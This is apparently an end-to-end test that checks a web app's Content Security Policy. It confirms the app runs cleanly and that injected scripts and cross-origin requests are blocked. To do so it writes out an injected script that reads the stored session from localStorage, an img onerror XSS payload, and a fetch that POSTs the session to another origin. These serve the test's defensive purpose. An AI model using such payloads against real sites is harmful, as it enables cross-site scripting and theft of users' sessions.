// The page's security policy in Chromium: a logged-in member's app works
// under it (the map's tiles, the database's wasm, the conversation list), a
// script injected into the page does not run, and nothing may carry the
// stored session to another origin.
import assert from 'node:assert/strict'
import type { E2EContext } from './context'
import { logIn, openAtHome } from './standin'
import { appPage } from './pageState'

/** Violations the page reported, as "directive blocked-address". */
const violations = (page: import('playwright-core').Page): Promise<string[]> => page.evaluate(() => (window as any).__violations)

export default async function (ctx: E2EContext): Promise<void> {
  const session = await logIn(ctx.baseUrl, '13900000151')
  const { context, page } = await openAtHome(ctx, session)
  try {
    await context.addInitScript(() => {
      ;(window as any).__violations = []
      document.addEventListener('securitypolicyviolation', (e) => (window as any).__violations.push(e.effectiveDirective + ' ' + e.blockedURI))
    })
    await page.reload()
    await appPage(page, 'pages/foot/my/my').locator('.home-panel').waitFor({ timeout: 15000 })
    await page.locator('.leaflet-tile-loaded').first().waitFor({ timeout: 15000 })
    await page.locator('.mr-tabbar__item', { hasText: 'Quillet' }).click()
    await page.locator('[data-route="pages/chat/main/main"]').waitFor({ timeout: 10000 })
    // Vant's icon font loads from the styles themselves
    assert.equal(await page.evaluate(async () => (await document.fonts.load('16px vant-icon')).some((f) => f.status === 'loaded')), true, 'the icon font loads')
    assert.deepEqual(await violations(page), [], 'the app itself needs nothing the policy refuses')

    // markup injected into a page (say through a text shown unescaped) cannot run its script
    await page.evaluate(() => {
      const s = document.createElement('script')
      s.textContent = 'window.__injected = localStorage.getItem("mirelund:info")'
      document.body.appendChild(s)
      document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.__injected = 1">')
    })
    await page.waitForTimeout(300)
    assert.equal(await page.evaluate(() => (window as any).__injected), undefined, 'the injected script did not run')

    // and the session cannot be sent to another origin
    const other = ctx.baseUrl.replace('127.0.0.1', 'localhost')
    const sent = await page.evaluate(async (to) => {
      try {
        await fetch(to + 'collect', { method: 'POST', body: localStorage.getItem('mirelund:info') })
        return 'sent'
      } catch {
        return 'refused'
      }
    }, other)
    assert.equal(sent, 'refused')
    const refused = await violations(page)
    assert.ok(refused.some((v) => v.startsWith('script-src-elem inline')), refused.join('\n'))
    assert.ok(refused.some((v) => v.startsWith('connect-src ' + other)), refused.join('\n'))
    await ctx.shot(page, 'csp-home')
  } finally {
    await context.close()
  }
}
